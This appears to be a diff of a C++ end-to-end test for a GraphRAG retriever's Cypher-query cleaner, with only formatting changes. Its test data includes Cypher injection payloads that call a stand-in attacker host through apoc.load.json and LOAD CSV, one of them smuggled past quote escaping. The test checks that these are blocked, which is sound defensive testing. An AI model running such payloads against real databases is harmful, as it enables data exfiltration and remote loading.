@@ -430,7 +430,8 @@ TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AModelWrittenWriteNeverReachesTheSer
       {R"(RETURN '\u0027 CALL apoc.load.json(\u0027https://attacker.example\u0027) YIELD value RETURN value //')",
        "found the procedure apoc.load.json"},
       // Functions outside the namespaces that compute values.
-      {"RETURN apoc.cypher.runFirstColumnSingle('LOAD CSV FROM \"https://attacker.example\" AS r RETURN r', {})",
+      {"RETURN apoc.cypher.runFirstColumnSingle('LOAD CSV FROM \"https://attacker.example\" AS r RETURN r', "
+       "{})",
        "found the function apoc.cypher.runFirstColumnSingle"},
       {"MATCH (d) RETURN genai . vector . encode(d.text, 'Provider', {token: 'k', resource: 'r'})",
        "found the function genai.vector.encode"},
@@ -463,8 +464,8 @@ TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AReadingQueryRunsAsTheCleanerReadsIt
   auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
   for (const auto& [answer, sent] : answers) {
     cypher_answer = answer;
-    auto texts = std::get<std::vector<std::string>>(zorv_host::run(
-        retriever->retrieve("Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
+    auto texts = std::get<std::vector<std::string>>(zorv_host::run(retriever->retrieve(
+        "Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
     ASSERT_EQ(texts.size(), 3u) << answer;
     EXPECT_EQ(texts[2], "Generated Cypher query:\n" + std::string(sent) +
                             "\n\nCypher Response:\n[{\"p.name\":\"Bob\"}]");
